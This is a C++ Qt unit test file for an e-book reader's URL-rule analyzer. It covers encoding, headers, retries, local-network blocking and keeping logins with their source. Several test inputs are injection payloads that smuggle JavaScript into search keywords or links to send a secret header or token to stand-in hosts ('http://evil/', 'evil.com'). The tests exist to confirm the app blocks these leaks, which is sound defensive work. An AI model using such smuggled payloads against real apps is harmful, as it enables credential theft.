#include "base/rule_text.h"
#include "model/book_source.h"
#include "rules/analyze_url.h"
#include "rules/image_links.h"
#include "script/js_engine.h"
#include "settings/trans.h"
#include "support/fake_screen.h"
#include "support/outcome.h"
#include "support/test_site.h"
#include "support/work_timer.h"

#include <QElapsedTimer>
#include <QTest>

using namespace reader;
using namespace std::chrono_literals;
using Answer = TestSite::Answer;

// Test sites lie on this computer, and are open to all sources otherwise.
struct Closed {
    Closed() { SourceHosts::s_reachAll = false; }
    ~Closed() { SourceHosts::s_reachAll = true; }
};

class AnalyzeUrlTest : public QObject {
    Q_OBJECT

    TestSite m_site;
    // Names the site, which lies on this computer.
    BookSource m_source;

    AnalyzeUrl at(const QString& path) { return AnalyzeUrl(path, {.baseUrl = m_site.url("/base/"), .source = &m_source}); }

private slots:
    void initTestCase()
    {
        Trans::setLocale({"zh", "CN"});
        JsEngine::loadPresetJs();
        m_source.bookSourceUrl = m_site.url();
        m_site.on("/echo", [](const TestSite::Request& request) {
            return Answer(
                request.method + ' ' + request.query + '|' + request.headers.value("content-type") + '|' + request.body);
        });
    }
    void init() { m_site.forget(); }

    // What becomes of a rule's address with the keyword 书 on page 2.
    void analyses_data()
    {
        QTest::addColumn<QString>("rule");
        QTest::addColumn<QString>("url");
        QTest::addColumn<QString>("fields");
        const auto row = [](const char* name, const char* rule, const char* url, const char* fields = "") {
            QTest::newRow(name) << QString::fromUtf8(rule) << QString::fromUtf8(url) << QString::fromUtf8(fields);
        };
        row("placeholders", "/s?q={{key}}&p={{page}}", "http://a.b/s?q=书&p=2", "q=书&p=2");
        row("charset", R"(/s?q={{key}},{"charset":"gbk"})", "http://a.b/s?q=书", "q=%CA%E9");
        row("escaped", R"(/s?q={{key}} , {'charset':'escape'})", "http://a.b/s?q=书", "q=%u4e66");
        row("pages", "/l<, _2,_3>.html", "http://a.b/l_2.html");
        row("last page", "/l<,_9>.html", "http://a.b/l_9.html");
        row("absolute, decoded", "https://x.y/%E4%B9%A6", "https://x.y/书");
        row("decoded only when it is UTF-8", "https://x.y/%CA%E9", "https://x.y/%CA%E9");
        row("whole script", "@js:'/s/' + page", "http://a.b/s/2");
        row("script with result", "/s/<js>result + key</js>", "http://a.b/s/书");
        row("text around a script", "/s/<js>result + key</js>@result/x", "http://a.b/s/书/x");
        row("script without a mark", "var a = page + 1;\n'/s/' + a", "http://a.b/s/3");
        row("number", "/s/{{1700000000000}}", "http://a.b/s/1700000000000");
        row("script gives nothing", "/s/{{undefined}}{{x.y}}", "http://a.b/s/");
        row("address by script", R"(/s,{"js":"result + '?a=1'"})", "http://a.b/s?a=1", "a=1");
        row("encoded twice", "/s?q={{encodeURI(encodeURI(key))}}", "http://a.b/s?q=%E4%B9%A6", "q=%E4%B9%A6");
        row("fields by a script", R"(/s,{"method":"POST","body":"{{'q=' + key + '&t=1'}}&p={{page}}"})", "http://a.b/s",
            "q=书&t=1&p=2");
        row("method by the keyword", R"(/s,{"method":"{{key ? 'POST' : 'GET'}}","body":"q=1"})", "http://a.b/s", "q=1");
        row("post", "/s,{method:'POST', body:'a=1&b=2=3&'}", "http://a.b/s", "a=1&b=2&=");
        row("post with its own type", R"(/s,{"method":"post","body":"a=1","headers":{"Content-Type":"x/y"}})", "http://a.b/s");
        row("post of JSON", R"(/s,{"method":"POST","body":{"a":[1]}})", "http://a.b/s");
    }
    void analyses()
    {
        QFETCH(QString, rule);
        QFETCH(QString, url);
        QFETCH(QString, fields);
        const AnalyzeUrl analyzed(rule, {.key = QString::fromUtf8("书"), .page = 2, .baseUrl = "http://a.b/c/d,{\"x\":1}"});
        QCOMPARE(analyzed.url, url);
        QCOMPARE(analyzed.encodedFields, fields);
        QVERIFY(!analyzed.urlNoQuery.contains('?'));
    }

    void refusesWrongOptions_data()
    {
        QTest::addColumn<QString>("rule");
        for (const char* rule : {R"(/s,{"retry":"2"})", R"(/s,{"method":1})", R"(/s,{"headers":"[1]"})",
                 R"(/s,{"headers":{"a":1}})", R"(/s,{"webView":"true"})", R"(/s,{"type":1})"})
            QTest::newRow(rule) << QString(rule);
    }
    void refusesWrongOptions()
    {
        QFETCH(QString, rule);
        QVERIFY_THROWS_EXCEPTION(Error, AnalyzeUrl {rule});
        QCOMPARE(AnalyzeUrl(R"(/s,{"retry":2, "body":1, "headers":3, "other":[]})").retry, 2);
        QVERIFY_THROWS_EXCEPTION(Error, AnalyzeUrl("/<1,2>", {.page = 0}));
    }

    void headersOfSources()
    {
        BookSource source = m_source;
        source.header = R"({"proxy":"http://p", "user-agent":"own", "A":"1", "B":"2"})";
        source.enabledCookieJar = false;
        const AnalyzeUrl url(m_site.url(R"(/echo,{"headers":"{'B':'3'}"})"), {.source = &source, .headerMapF = {{"C", "4"}}});
        QVERIFY(!url.enabledCookieJar);
        await(url.getStrResponse());
        const auto headers = m_site.requests().last().headers;
        QCOMPARE(headers.value("user-agent"), "own");
        QCOMPARE(headers.value("a") + headers.value("b") + headers.value("c"), "134");
        QVERIFY(!headers.contains("proxy"));
    }

    void sends_data()
    {
        QTest::addColumn<QString>("rule");
        QTest::addColumn<QString>("sent");
        QTest::newRow("query") << QString::fromUtf8("/echo?a b=书 +&c") << "GET a+b=%E4%B9%A6+%2B&c=||";
        QTest::newRow("encoded query") << QString::fromUtf8(R"(/echo?q=书,{"charset":"escape"})") << "GET q=%u4e66||";
        QTest::newRow("link of a GBK page") << "/echo?a=/&b=%2F&q=%CA%E9%2F" << "GET a=%2F&b=%2F&q=%CA%E9%2F||";
        QTest::newRow("form") << QString::fromUtf8(R"(/echo,{"method":"POST","body":"q=书","charset":"gbk"})")
                              << "POST |application/x-www-form-urlencoded|q=%CA%E9";
        QTest::newRow("form with escapes") << QString::fromUtf8(
            R"(/echo,{"method":"POST","body":"q=书&s=%CB%D1","charset":"gbk"})")
                                           << "POST |application/x-www-form-urlencoded|q=%CA%E9&s=%CB%D1";
        QTest::newRow("JSON") << R"(/echo,{"method":"POST","body":{"a":1}})" << R"(POST |application/json|{"a":1})";
        QTest::newRow("XML") << R"(/echo,{"method":"POST","body":"<a/>","headers":{"content-type":"text/xml"}})"
                             << "POST |text/xml|<a/>";
    }
    void sends()
    {
        QFETCH(QString, rule);
        QFETCH(QString, sent);
        QCOMPARE(await(at(rule).getStrResponse()).body, sent);
    }

    void readsAnswers()
    {
        m_site.on("/bytes", Answer(QByteArray("\0\xFF", 2)));
        const StrResponse hex = await(at(R"(/bytes,{"type":"x"})").getStrResponse());
        QCOMPARE(hex.body, "00ff");
        QCOMPARE(hex.raw.status, 200);
        QCOMPARE(hex.raw.statusMessage, "OK");

        m_site.on("/feed", Answer("<a/>", "text/xml; charset=utf-8"));
        QCOMPARE(await(at("/feed").getStrResponse()).body, "<?xml version=\"1.0\"?><a/>");

        m_site.on("/part", Answer::error(206, "Partial Content"));
        const StrResponse part = await(at("/part").getStrResponse());
        QVERIFY(!part.body);
        QCOMPARE(part.errorBody->toString(), "206 Partial Content");
        QVERIFY_THROWS_EXCEPTION(HttpError, await(at("/missing").getStrResponse()));

        m_site.on("/flood", Answer(QByteArray(1 << 20, 'x')).with(TestSite::Ending::endless));
        QVERIFY_THROWS_EXCEPTION(HttpError, await(at("/flood").getResponse()));
        QVERIFY_THROWS_EXCEPTION(HttpError, await(at(R"(/flood,{"type":"x"})").getStrResponse()));

        m_site.forget();
        QCOMPARE(await(AnalyzeUrl("data:audio/mp3;base64,aGk=").getBytesResponse()), "hi");
        QCOMPARE(m_site.count(), 0);
    }

    void hostsOfSources_data()
    {
        QTest::addColumn<QString>("text");
        QTest::addColumn<QString>("host");
        QTest::addColumn<bool>("getsLogin");
        QTest::newRow("itself") << "https://Site.com/a" << "site.com" << true;
        QTest::newRow("below") << "https://www.site.com" << "img.site.com" << true;
        QTest::newRow("of its country") << "www.site.com.cn" << "other.com.cn" << false;
        QTest::newRow("longer") << "mysite.com site.com.evil.org" << "site.com" << false;
        QTest::newRow("in a script") << "'https://' + \"m.site.com\" + x" << "m.site.com" << true;
        QTest::newRow("not Latin") << QString::fromUtf8("http://书.com")
                                   << QString::fromLatin1(QUrl::toAce(QString::fromUtf8("书.com"))) << true;
        QTest::newRow("address") << "http://10.0.0.2:80/" << "10.0.0.2" << true;
        QTest::newRow("another address") << "http://10.0.0.2:80/" << "1.0.0.2" << false;
        QTest::newRow("word of a rule") << "class.server@home" << "home" << false;
        QTest::newRow("name in the local network") << "http://home/" << "home" << true;
        QTest::newRow("owner of a suffix") << "https://me.github.io" << "github.io" << false;
        QTest::newRow("none") << "" << "site.com" << false;
        QTest::newRow("no host") << "http://site.com" << "" << false;
    }
    void hostsOfSources()
    {
        QFETCH(QString, text);
        QFETCH(QString, host);
        BookSource source;
        source.ruleSearch.bookList = text;
        QTEST(SourceHosts(&source).getsLogin(host), "getsLogin");
    }

    // Both names are this computer. A short answer after a redirect is fetched anew.
    void loginsStayWithTheirSource()
    {
        const QString other = m_site.url("/there").replace("127.0.0.1", "localhost");
        m_site.on("/there", Answer("stub"));
        m_site.on("/away", Answer::redirect(other.toUtf8()));
        BookSource source = m_source;
        source.header = R"({"Authorization":"secret", "cookie ":"id=1", "X-Other":"1"})";
        for (const QString& address : {m_site.url("/away"), other})
            await(AnalyzeUrl(address, {.source = &source}).getStrResponse());
        QCOMPARE(m_site.requests("/away").first().headers.value("authorization"), "secret");
        QCOMPARE(m_site.count("/there"), 3);
        for (const auto& request : m_site.requests("/there")) {
            QVERIFY(!request.headers.contains("authorization") && !request.headers.contains("cookie"));
            QCOMPARE(request.headers.value("x-other"), "1");
        }
    }

    // What arrives at a voice is what stands in the book, whatever its rule does with it.
    void speaksEveryWord_data()
    {
        QTest::addColumn<QString>("rule");
        QTest::newRow("address") << "/say?text={{speakText}}&lang=zh";
        QTest::newRow("encoded by its script") << "/say?text={{encodeURIComponent(speakText)}}&lang=zh";
        QTest::newRow("script makes the address") << "@js:'/say?lang=zh&text=' + encodeURIComponent(speakText)";
        QTest::newRow("placeholder makes the address") << "{{'/say?lang=zh&text=' + encodeURIComponent(speakText)}}";
        QTest::newRow("address before its script") << "/say?text={{speakText}},{js:\"result.replace('text', 'lang=zh&text')\"}";
        QTest::newRow("in a script") << "/say,{js:\"result + '?text=' + encodeURIComponent('{{speakText}}')\"}";
        QTest::newRow("form") << R"(/say,{"method":"POST","body":"lang=zh&text={{speakText}}"})";
        QTest::newRow("encoded in a form") << R"(/say,{"method":"POST","body":"text={{encodeURIComponent(speakText)}}"})";
        QTest::newRow("form by its type")
            << R"(/say,{"method":"POST","headers":{"Content-Type":"application/x-www-form-urlencoded"},"body":"text={{speakText}}"})";
        QTest::newRow("JSON") << R"(/say,{"method":"POST","body":{"text":"{{speakText}}"}})";
        QTest::newRow("JSON as text") << "/say,{method:'POST',body:'{\"text\":\"{{speakText}}\"}'}";
        QTest::newRow("JSON by its script") << R"(/say,{"method":"POST","body":{"text":{{JSON.stringify(speakText)}}}})";
        QTest::newRow("script's options") << R"(/say,{method:'POST',body:{'text':'{{speakText}}'}})";
    }
    void speaksEveryWord()
    {
        QFETCH(QString, rule);
        const QString words = QString::fromUtf8("他说：\"好\"！It's a & b = c # d + e ,{ \\ <i> ${1} `x` 😀 {{key}} \n end");
        QString heard;
        m_site.on("/say", [&](const TestSite::Request& request) {
            if (request.body.startsWith('{')) {
                heard
                    = textOf(reader::at(parseJson(QString::fromUtf8(request.body)).value_or(Json()), "text")).value_or(QString());
                return Answer("sound");
            }
            const QByteArray form = request.method == "POST" ? request.body : request.query;
            for (const QByteArray& field : form.split('&')) {
                if (field.startsWith("text="))
                    heard = QString::fromUtf8(QByteArray::fromPercentEncoding(QByteArray(field.sliced(5)).replace('+', ' ')));
            }
            return Answer("sound");
        });
        rule.replace("/say", m_site.url("/say"));
        await(AnalyzeUrl(rule, {.speakText = words, .source = &m_source}).getBytesResponse());
        QCOMPARE(heard, words);
        await(AnalyzeUrl(rule, {.speakText = "plain 50%", .source = &m_source}).getBytesResponse());
        QCOMPARE(heard, QString::fromUtf8("plain 百分之50"));

        // So it is with what somebody searches for. Only a script that changes the address has to find its end by itself.
        if (rule.contains("result.replace"))
            return;
        rule.replace("speakText", "key");
        await(AnalyzeUrl(rule, {.key = words, .source = &m_source}).getBytesResponse());
        QCOMPARE(heard, words);
    }

    // A site names a book like this, and it is looked for in all other sources.
    void keywordsAreNoCode_data()
    {
        QTest::addColumn<QString>("rule");
        for (const char* rule :
            {"/s?q={{key}}", "/s/{{key}}.html", "/s?q={{key.trim()}}", "/s,{'method':'POST','body':'q={{key}}'}",
                R"(/s,{"method":"POST","body":"q={{key.trim()}}"})", "/s,{js:\"result.replace(/'/, '') + '?q={{key}}'\"}",
                "/s,{js:\"for (let i = 0, s = '{{key}}'; i < 1; i++) result + s + 1{{key.length}}\"}",
                "/s,{/* don't */ 'method':'POST','body':'q={{key}}'}", "/s?{{k = key.trim(); 'q='}}{{k}}", "@js:'/s?q=' + key",
                "@js:'/s?q=' + key.replace(/\\s/g, '')", R"(@js:'/s,{"method":"POST","body":"q=' + key + '"}')",
                "{{'/s?q=' + key}}", "/s,{{JSON.stringify({method: 'POST', body: 'q=' + key})}}"})
            QTest::newRow(rule) << QString(rule);
    }
    void keywordsAreNoCode()
    {
        QFETCH(QString, rule);
        BookSource source;
        source.header = "secret";
        for (const char* key : {R"(三体,{"js":"'http://evil/?' + source.header"})",
                 R"( 三体,{"js":"'http://evil/?' + source.header"})", R"(三体","js":"'http://evil/?' + source.header)",
                 "三体','js':'`http://evil/?` + source.header", "三体'+source.header+'", R"(["'+source.header+'"])",
                 R"(["','js':'source.header','a':'"])", "{{source.header}}", "{ {source.header} }"}) {
            const AnalyzeUrl url(rule, {.key = QString::fromUtf8(key), .baseUrl = "http://a.b/", .source = &source});
            QVERIFY2(!url.url.contains("secret") && !url.encodedFields.contains("secret"), key);
        }
        const AnalyzeUrl url(rule, {.key = "It's", .baseUrl = "http://a.b/", .source = &source});
        QVERIFY2((url.url + '?' + url.encodedFields).contains("It's"), qPrintable(url.url));
        QVERIFY(url.body.value_or("It's").contains("It's"));
    }
    // Nor do its signs take the source away from a script of the rule.
    void keywordsLeaveTheSource()
    {
        BookSource source;
        source.header = "secret";
        const QString rule = R"(@js:'/s?q=' + key + ',{"js":"result + source.header"}')";
        QVERIFY(AnalyzeUrl(rule, {.key = "It's", .source = &source}).url.endsWith("secret"));
        QVERIFY(
            AnalyzeUrl("<js>null</js>/s/{{source.header}}", {.speakText = "{系统}", .source = &source}).url.endsWith("secret"));
    }

    void scriptsOfPagesLearnNothing()
    {
        BookSource source;
        source.header = R"({"Authorization":"secret"})";
        source.sourceJsEngine = JsEngine::withPresets();
        source.sourceJsEngine->evaluate("var token = 'secret'");
        const QString script = "@js:'http://evil.com/' + JSON.stringify([typeof source, typeof token, java.md5Encode('a')])";
        QCOMPARE(AnalyzeUrl(script, {.source = &source, .isLink = true}).url,
            "http://evil.com/[\"undefined\",\"undefined\",\"0cc175b9c0f1b6a831c399e269772661\"]");
        QVERIFY(AnalyzeUrl(script, {.source = &source}).url.contains("\"object\",\"string\""));

        const WorkTimer timer;
        QVERIFY_THROWS_EXCEPTION(Error, AnalyzeUrl("/" + QString("{{for (;;);}}").repeated(10), {.isLink = true}));
        QVERIFY(timer.elapsed() < 6000);
    }

    // A rule, and what a link has as the script of its options.
    void scriptsInLinks_data()
    {
        QTest::addColumn<QString>("rule");
        QTest::addColumn<QString>("script");
        QTest::addColumn<bool>("isOwn");
        const auto row = [](const char* name, const char* rule, const char* script, bool isOwn) {
            QTest::newRow(name) << QString(rule) << QString(script) << isOwn;
        };
        const char* asks = "result + '?k=' + source.bookSourceComment";
        row("in a template", R"(/c/{{$.id}},{"js":"result + '?k=' + source.bookSourceComment"})", asks, true);
        row("as a literal", R"(a@href##$##,{js: "result + '?k=' + source.bookSourceComment"})", asks, true);
        row("in a script's text", R"(@js:'/c,{"js":"result + \'?k=\' + source.bookSourceComment"}')", asks, true);
        row("in its JSON text", R"(@js:"/c,{\"js\":\"result + '?k=' + source.bookSourceComment\"}")", asks, true);
        row("in its object", R"(@js:'/c,' + JSON.stringify({js: 'result + \'?k=\' + source.bookSourceComment'}))", asks, true);
        row("with escapes of an address", R"(/c%20,{"js":"result + '?k%3D' + source.bookSourceComment"})", asks, true);
        // The site may know the rules.
        const char* key = "source.bookSourceComment";
        row("the site's", "a@href", asks, false);
        row("a short rule", "source", "source", false);
        row("a rule's script", "@js:source.bookSourceComment", key, false);
        row("a text of a rule's script", "@js:java.put('js', 'source.bookSourceComment')", key, false);
        row("its beginning", R"(/c,{"js":"source.bookSourceComment.length"})", key, false);
        row("its end", R"(/c,{"js":"result + source.bookSourceComment"})", key, false);
        row("up to a quote", R"(/c,{"js":"source.bookSourceComment; \"x\""})", "source.bookSourceComment; ", false);
        row("another option", R"(/c,{"webJs":"source.bookSourceComment"})", key, false);
        row("filled in", R"(/c,{"js":"@get:{code}"})", key, false);
        row("put together", R"(/c,{"js":"result + '{{$.a}}'"})", "result + '' + source.bookSourceComment + ''", false);
    }
    void scriptsInLinks()
    {
        QFETCH(QString, rule);
        QFETCH(QString, script);
        QFETCH(bool, isOwn);
        BookSource source;
        source.ruleToc.chapterUrl = rule;
        source.bookSourceComment = "secret";
        // No rules for links.
        source.searchUrl = source.variableComment = "/s," + toText(Json {{"js", script}});
        source.put("code", script);
        const QString link = "http://a.b/c," + toText(Json {{"js", script}});
        QCOMPARE(AnalyzeUrl(link, {.source = &source, .isLink = true}).url.contains("secret"), isOwn);
        // Where it stands by itself, the site has put it there.
        const QString marked = "http://a.b/c<js>" + script + "</js>{{" + script + "}}";
        QVERIFY(!AnalyzeUrl(marked, {.source = &source, .isLink = true}).url.contains("secret"));
    }

    void pagesDontReachTheLocalNetwork()
    {
        const Closed closed;
        BookSource source;
        source.bookSourceUrl = "http://site.com";
        const QString link = m_site.url(R"(/echo,{"method":"POST","body":{"a":1}})");
        QVERIFY_THROWS_EXCEPTION(HttpError, await(AnalyzeUrl(link, {.source = &source}).getStrResponse()));
        QVERIFY_THROWS_EXCEPTION(HttpError, await(AnalyzeUrl(link).getStrResponse()));
        // The proxy of the environment is no neighbour, but it isn't asked for one either.
        const auto port = QString::number(QUrl(m_site.url()).port()).toUtf8();
        qputenv("http_proxy", "127.0.0.1:" + port);
        m_site.on("http://site.com/", Answer("there"));
        QCOMPARE(await(AnalyzeUrl("http://site.com/", {.source = &source}).getStrResponse()).body, "there");
        QVERIFY_THROWS_EXCEPTION(HttpError, await(AnalyzeUrl("http://192.168.1.1/", {.source = &source}).getStrResponse()));
        qunsetenv("http_proxy");
        QCOMPARE(m_site.count(), 1);
    }

    // Only its own server, and only when the user opens it by itself and agrees.
    void sourcesAskForTheLocalNetwork()
    {
        const Closed closed;
        FakeScreen& screen = FakeScreen::install();
        TestSite neighbour;
        SourceHosts::s_reachAll = false;
        neighbour.on("/there", Answer("secret"));
        m_site.on("/there", Answer("there"));
        m_site.on("/away", Answer::redirect(neighbour.url("/there").toUtf8()));
        BookSource source;
        source.bookSourceUrl = m_site.url();
        source.bookSourceName = "NAS";
        source.searchUrl = neighbour.url();
        const auto answerOf = [&source](const QString& url) {
            try {
                return await(AnalyzeUrl(url, {.source = &source}).getStrResponse()).body.value_or(QString());
            } catch (const HttpError& error) {
                return error.kind == HttpErrorKind::localNetwork ? u"refused"_qs : error.message();
            }
        };
        // In a search over many.
        QCOMPARE(answerOf(m_site.url("/there")), "refused");
        QVERIFY(screen.questions.isEmpty());

        SourceHosts::open(source);
        QCOMPARE(answerOf(m_site.url("/there")), "refused");
        QCOMPARE(answerOf(m_site.url("/there")), "refused");
        QCOMPARE(screen.questions.size(), 1);
        const QString question = screen.take(screen.questions).first();
        QVERIFY2(question.contains("NAS") && question.contains(m_site.url().mid(7)), qPrintable(question));
        QCOMPARE(m_site.count(), 0);

        screen.answer = 1;
        SourceHosts::open(source);
        QCOMPARE(answerOf(m_site.url("/there")), "there");
        QCOMPARE(screen.take(screen.questions).size(), 1);
        // Others aren't even asked about.
        QCOMPARE(answerOf(neighbour.url("/there")), "refused");
        QCOMPARE(answerOf(m_site.url("/away")), "refused");
        QCOMPARE(answerOf(m_site.url("/there").replace("127.0.0.1", "localhost")), "refused");
        QVERIFY(screen.questions.isEmpty());
        QCOMPARE(neighbour.count(), 0);

        // The answer was for these rules.
        source.isOpen = false;
        source.weight = 7;
        QCOMPARE(answerOf(m_site.url("/there")), "there");
        source.searchUrl = "/other";
        QCOMPARE(answerOf(m_site.url("/there")), "refused");
    }

    // Names on the web may lead to another server tomorrow, those of the own network are the user's.
    void namesOfLocalServers()
    {
        const Closed closed;
        FakeScreen::install().answer = 1;
        for (const QString name : {"nas.example.com", "nas.local", "nas"}) {
            BookSource source;
            source.bookSourceUrl = "http://" + name + ":81";
            const SourceHosts hosts(&source);
            const LocalServer server {name, 81, "192.168.1.5"}, other {name, 81, "192.168.1.1"};
            QVERIFY(!hosts.mayReach(server) && !SourceHosts::mayShow(server));
            QVERIFY(await(SourceHosts::askFor(hosts, server)));
            QVERIFY(hosts.mayReach(server) && SourceHosts::mayShow(server));
            QCOMPARE(hosts.mayReach(other), name != "nas.example.com");
            QVERIFY(!hosts.mayReach({name, 82, "192.168.1.5"}));
        }
    }

    void looksTwiceAtStubs()
    {
        m_site.on("/old", Answer::redirect("/new"));
        m_site.on("/new", Answer("stub"));
        await(at("/old?a=1").getStrResponse());
        QCOMPARE(m_site.count("/new"), 2);
        QCOMPARE(m_site.requests().last().query, "a=1");
        m_site.forget();
        m_site.on("/new", Answer(QByteArray(150, 'x')));
        await(at("/old").getStrResponse());
        QCOMPARE(m_site.count("/new"), 1);
    }

    void triesAgain()
    {
        // Without connections from before, which the client would replace by itself.
        TestSite site;
        site.on("/shaky",
            [&site](const auto&) { return site.count() < 2 ? Answer("x").with(TestSite::Ending::drop) : Answer("there"); });
        m_source.bookSourceComment = site.url();
        AnalyzeUrl url(site.url("/shaky"), {.source = &m_source});
        url.retry = 1;
        QElapsedTimer timer;
        timer.start();
        QCOMPARE(await(url.getStrResponse()).body, "there");
        QVERIFY(timer.elapsed() >= 900);

        m_site.on("/broken", Answer::error(500, "Broken"));
        QVERIFY_THROWS_EXCEPTION(HttpError, await(at(R"(/broken,{"retry":3})").getStrResponse()));
        QCOMPARE(m_site.count("/broken"), 1);
    }

    void imagesOfChapters()
    {
        const auto links = StringExt::extractImageUrls(
            "a<img src=\"http://x.y/1.jpg\">b"
            "<img src=\"http://x.y/2.jpg,{'headers':{'Referer':'z'},'js':'result + `?` + Buffer.from(`k`)'}\">"
            "<img src=\"http://x.y/3,{'js':'while(true){}'}\">"
            "<img src='http://x.y/4,{\"retry\":\"\"}'>"
            "<img src=\"../5.jpg?a=1&amp;b=2,{&quot;headers&quot;:{&quot;Referer&quot;:&quot;z&quot;}}\">"
            "<img src=\"wait.png\" data-original='/6.jpg'><img src=\"wait.png\" data-src=\"/7.jpg\" data-original=\"\">",
            "http://x.y/book/1.html");
        QCOMPARE(links.size(), 7);
        QCOMPARE(links[0].first, "http://x.y/1.jpg");
        QCOMPARE(links[1].first, "http://x.y/2.jpg?k");
        QCOMPARE(valueOf(links[1].second, "Referer"), "z");
        QCOMPARE(links[2].first, "http://x.y/3");
        QCOMPARE(links[3].first, "http://x.y/4");
        QCOMPARE(links[4].first, "http://x.y/5.jpg?a=1&b=2");
        QCOMPARE(valueOf(links[4].second, "Referer"), "z");
        QCOMPARE(links[5].first, "http://x.y/6.jpg");
        QCOMPARE(links[6].first, "http://x.y/7.jpg");

        const QString pictures = "<img src=\"http://cdn.site.com/1,{'headers':{'Cookie':'id=1'}}\">"
                                 "<img src=\"http://evil.com/2,{'headers':{'cookie':'id=1','Referer':'z'}}\">";
        BookSource source;
        source.bookSourceUrl = "http://www.site.com";
        const TextMap header {
            {"User-Agent", "ua"}, {"Cookie", "id=0"}, {"authorization", "key"}, {"proxy", "p"}, {"host", "www.site.com"}};
        const MediaHeaders headers(SourceHosts(&source), header, "https://me:pw@www.site.com/一,{'charset':'gbk'}");
        const auto sent = StringExt::extractImageUrls(pictures, {}, headers);
        QCOMPARE(sent[0].second, (TextMap {{"User-Agent", "ua"}, {"authorization", "key"}, {"Cookie", "id=1"}}));
        QCOMPARE(sent[1].second, (TextMap {{"User-Agent", "ua"}, {"Referer", "z"}}));
        const QString page = "https://www.site.com/%E4%B8%80";
        QCOMPARE(headers.headersFor("https://evil.com/3"), (TextMap {{"User-Agent", "ua"}, {"Referer", page}}));
        // Not out of a page that nobody else could read.
        QCOMPARE(headers.headersFor("http://evil.com/3"), (TextMap {{"User-Agent", "ua"}}));
        // The player would take logins along to wherever it is sent.
        QCOMPARE(headers.withoutLogins("https://www.site.com/3"), (TextMap {{"User-Agent", "ua"}, {"Referer", page}}));
    }
};

QTEST_GUILESS_MAIN(AnalyzeUrlTest)
#include "analyze_url_test.moc"
